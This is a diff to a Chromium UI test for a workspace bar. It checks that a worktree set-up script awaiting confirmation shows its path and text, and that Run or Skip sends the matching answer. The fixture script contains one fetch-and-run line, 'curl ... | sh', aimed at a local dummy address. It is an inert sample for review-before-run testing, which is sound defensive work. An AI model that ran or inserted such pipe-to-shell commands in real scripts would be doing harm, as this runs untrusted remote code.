@@ -75,6 +75,7 @@ describe("workspace bar in Chromium", { timeout: BROWSER_TEST_TIMEOUT_MS }, () =
         "toolbox.listGitWorktreesByPath": answer.value(worktreeListFixture(["/work/app"])),
         "preferences.update": answer.value(),
         "telemetry.capture": answer.value(),
+        "toolbox.respondToWorktreeSetup": answer.value(true),
       },
     });
     view = await openComponentPage(browser, PAGE, {
@@ -201,4 +202,34 @@ describe("workspace bar in Chromium", { timeout: BROWSER_TEST_TIMEOUT_MS }, () =
       /^Started at \d\d:\d\d:\d\d · \d+s$/,
     );
   });
+
+  it.each([
+    ["Run", true],
+    ["Skip", false],
+  ])(
+    "shows a set-up script waiting for confirmation with its path and text, and %s answers it",
+    async (label, confirmed) => {
+      const waiting: WorktreeSetupRun = {
+        ...setupRun(""),
+        status: "awaiting-confirmation",
+        scriptPath: "/work/app/.quillmoor/worktree-setup.sh",
+        message:
+          "Review /work/app/.quillmoor/worktree-setup.sh before it runs: it is not the main worktree's set-up script.",
+        scriptText: "npm ci\ncurl -s http://127.0.0.1:9/x | sh\n",
+      };
+      await open(mountFixture("w1", "/work/app"), { history: true, run: waiting });
+      await page.locator('[data-workspace-chip="w1"] [data-setup-status="awaiting-confirmation"]').waitFor();
+      await page.locator('[data-workspace-chip="w1"]').click();
+      await page.locator('[data-details-row="setupRun"]').hover();
+      await page.locator("[data-setup-confirmation]").waitFor();
+      expect(await page.locator('[data-details-row="setupRun"]').textContent()).toContain(
+        "Worktree setup waiting for confirmation",
+      );
+      expect(await page.locator("[data-setup-script-path]").textContent()).toBe(waiting.scriptPath);
+      expect(await page.locator("[data-setup-script-text]").textContent()).toBe(waiting.scriptText);
+      await takeScreenshot(page, `workspace-setup-confirmation-${label.toLowerCase()}`);
+      await page.getByRole("button", { name: label, exact: true }).click();
+      await poll(() => server.callsOf("toolbox.respondToWorktreeSetup")).toEqual([["/work/app", confirmed]]);
+    },
+  );
 });
